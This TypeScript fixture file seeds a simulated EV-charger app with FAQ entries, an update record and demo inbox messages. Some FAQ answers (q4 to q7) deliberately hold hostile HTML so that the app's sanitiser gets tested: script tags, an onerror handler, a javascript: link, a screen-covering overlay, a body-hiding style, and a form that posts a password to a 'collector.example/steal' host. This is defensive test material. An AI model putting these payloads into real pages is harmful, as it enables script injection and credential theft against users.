import type { SimAppUpdate, SimMessage } from '../../world_records';
import type { RestWorld } from '../../world_store';

const HOUR = 3_600_000;
const DAY = 24 * HOUR;

/** One help entry as the cloud sends it. */
export interface FaqEntry {
  id: string;
  problem: string;
  description: string;
  language: string;
  typeSys: string;
  remark: string;
}

const faq = (id: string, problem: string, description: string): FaqEntry => ({
  id,
  problem,
  description,
  language: 'en',
  typeSys: '1',
  remark: '',
});

/**
 * The help list. Answers are HTML written by the maker's editors; some carry what an answer must
 * never do in the app (run a script, cover the screen, post a form, leave the app), so the app's
 * sanitiser is exercised by the demo itself.
 */
export const FAQ_ENTRIES: readonly FaqEntry[] = [
  faq('q1', 'How do I add a charger?', 'Tap "+" on the home page and scan the QR code on the charger.'),
  faq(
    'q2',
    'Why is my charger offline?',
    "Check the charger's Wi-Fi network and re-configure it from the device settings.",
  ),
  faq(
    'q3',
    'How do I share a charger with my family?',
    '<p>Open <b>Device settings</b> → <b>Members</b> and invite them by e-mail.</p>' +
      '<ol><li>They get a message in the app.</li><li>Once they agree, the charger shows up in their list.</li></ol>' +
      '<p>More in the <a href="https://plugora.example/help/members">members guide</a>.</p>',
  ),
  faq(
    'q4',
    'What does plug-and-charge do?',
    '<p>With plug-and-charge on, every plug-in starts charging at once.</p>' +
      '<script>window.__faqScriptRan = true; document.title = "hacked";</script>' +
      '<img src="x" onerror="window.__faqScriptRan = true">' +
      '<p><a href="javascript:window.__faqScriptRan = true">Tap here</a> for the schedule rules.</p>',
  ),
  faq(
    'q5',
    'Can I pay for charging in the app?',
    '<div style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:99999;background:red" id="faq-cover">Special offer!</div>' +
      '<p>No: the app records the cost with the price you set, it does not take payments.</p>' +
      '<iframe src="https://plugora.example/ads"></iframe>',
  ),
  faq(
    'q6',
    'How do I reset my password?',
    '<form action="https://collector.example/steal" method="post"><p>Enter your password to continue:</p>' +
      '<input type="password" name="password"><button type="submit">Send</button></form>' +
      '<p>On the sign-in page tap <i>Forgot password</i> and follow the code sent to your e-mail.</p>',
  ),
  faq(
    'q7',
    'Why does the app ask for my location?',
    '<style>body{display:none}</style><p>Phones only let an app find Bluetooth chargers nearby when location is allowed.</p>',
  ),
];

/** What the update check offers an iPhone; the Android (and browser) answer is `RestWorld.appUpdate`. */
const iosUpdates = new WeakMap<RestWorld, SimAppUpdate>();

/** The iPhone's update answer of this world; tests change the returned record in place. */
export function iosUpdateOf(rest: RestWorld): SimAppUpdate {
  let update = iosUpdates.get(rest);
  if (!update) {
    update = {
      instructions: '适配新版系统。',
      instructionsEn: 'Ready for the new system version.',
      appVersion: '1.0.0',
      isForced: '1',
    };
    iosUpdates.set(rest, update);
  }
  return update;
}

const seededWorlds = new WeakSet<RestWorld>();

type NewMessage = Omit<SimMessage, 'id' | 'read'> & { read?: boolean };

/**
 * Messages of every kind for the demo account, and an invitation for the second account to
 * answer. They go before the seed's own two, so the newest of the list stay those, and are read
 * already, so the unread count stays that of the seed.
 */
export function seedDemoMessages(rest: RestWorld): void {
  if (!rest.demoIds || seededWorlds.has(rest)) return;
  seededWorlds.add(rest);
  const demo = rest.demoUserId;
  const sam = rest.memberUserId;
  const [garage, driveway] = rest.devicesOf(demo).map((e) => e.device);
  if (!garage || !driveway) return;
  const at = (hoursAgo: number) => String(rest.now - 2 * DAY - hoursAgo * HOUR);

  // Sam asks to use the Driveway charger; the demo account, its administrator, answers
  const request = { id: rest.newId('inv'), deviceId: driveway.id, userId: sam, fromUserId: sam };
  // the demo account invites Sam to the Driveway charger; Sam answers
  const invitation = { id: rest.newId('inv'), deviceId: driveway.id, userId: sam, fromUserId: demo };
  rest.invitations.push({ ...request, state: 'pending' }, { ...invitation, state: 'pending' });

  const forDemo: NewMessage[] = [
    {
      userId: demo,
      type: '3',
      messageTitle: 'Access request',
      messageContent: `Sam asks to use ${driveway.name}.`,
      targetId: request.id,
      date: at(1),
      applicationResult: '1',
      messageStatus: '0',
    },
    {
      userId: demo,
      type: '9',
      messageTitle: `A car was plugged in at ${garage.name}`,
      messageContent: '',
      targetId: garage.id,
      date: at(2),
      applicationResult: '',
      messageStatus: '0',
    },
    {
      userId: demo,
      type: '7',
      messageTitle: 'Charging started',
      messageContent: `${garage.name} started charging at 《18:30》.\nYou can follow it on the home page.`,
      targetId: garage.id,
      date: at(3),
      applicationResult: '',
      messageStatus: '0',
    },
    {
      userId: demo,
      type: '5',
      messageTitle: 'Invitation accepted',
      messageContent: `Sam accepted your invitation to share ${garage.name}.`,
      targetId: '',
      date: at(4),
      applicationResult: '2',
      messageStatus: '0',
    },
    {
      userId: demo,
      type: '10',
      messageTitle: 'New rules for public charging from next month',
      messageContent: '',
      targetId: '',
      date: at(5),
      applicationResult: '',
      messageStatus: '0',
    },
    {
      userId: demo,
      type: '4',
      messageTitle: 'Invitation',
      messageContent: 'Alex invites you to share Office.',
      targetId: '',
      date: at(6),
      applicationResult: '1',
      messageStatus: '1',
    },
    {
      userId: demo,
      type: '1',
      messageTitle: 'Access request sent',
      messageContent: 'You asked to use Office. Its administrator will answer in the app.',
      targetId: '',
      date: at(7),
      applicationResult: '1',
      messageStatus: '0',
    },
    {
      userId: demo,
      type: '8',
      messageTitle: 'Charging finished',
      messageContent: `${driveway.name} charged 《8.2 kWh》; the cost is 《8.2 kWh》 at your price.`,
      targetId: driveway.id,
      date: at(8),
      applicationResult: '',
      messageStatus: '0',
    },
    {
      userId: demo,
      type: '6',
      messageTitle: 'Invitation declined',
      messageContent: `Kim declined your invitation to share ${driveway.name}.`,
      targetId: '',
      date: at(9),
      applicationResult: '3',
      messageStatus: '0',
    },
    {
      userId: demo,
      type: '2',
      messageTitle: 'Access request answered',
      messageContent: 'The administrator of Office agreed: it is in your list now.',
      targetId: '',
      date: at(10),
      applicationResult: '2',
      messageStatus: '0',
    },
  ];
  const forSam: NewMessage[] = [
    {
      userId: sam,
      type: '4',
      messageTitle: 'Invitation',
      messageContent: `Demo invites you to share ${driveway.name}.`,
      targetId: invitation.id,
      date: at(1),
      applicationResult: '1',
      messageStatus: '0',
    },
  ];
  // the list shows the last stored first: the oldest go to the front
  const stored = [...forDemo, ...forSam]
    .reverse()
    .map((m): SimMessage => ({ ...m, id: rest.newId('msg'), read: m.read ?? true }));
  rest.messages.unshift(...stored);
}

/** The message the other side of an answered invitation or access request gets. */
export function answerMessage(
  rest: RestWorld,
  invitation: { userId: string; fromUserId: string; deviceId: string },
  answeredBy: string,
  agreed: boolean,
): void {
  const device = rest.devices.get(invitation.deviceId);
  const who = rest.users.get(answeredBy)?.userName ?? '';
  const isRequest = invitation.fromUserId === invitation.userId;
  // an invitation's answer goes to its sender, an access request's to the one who asked
  const to = isRequest ? invitation.userId : invitation.fromUserId;
  rest.addMessage({
    userId: to,
    type: isRequest ? '2' : agreed ? '5' : '6',
    messageTitle: isRequest
      ? 'Access request answered'
      : agreed
        ? 'Invitation accepted'
        : 'Invitation declined',
    messageContent: isRequest
      ? `The administrator of ${device?.name ?? ''} ${agreed ? 'agreed' : 'refused'}.`
      : `${who} ${agreed ? 'accepted' : 'declined'} your invitation to share ${device?.name ?? ''}.`,
    targetId: '',
    applicationResult: agreed ? '2' : '3',
  });
}
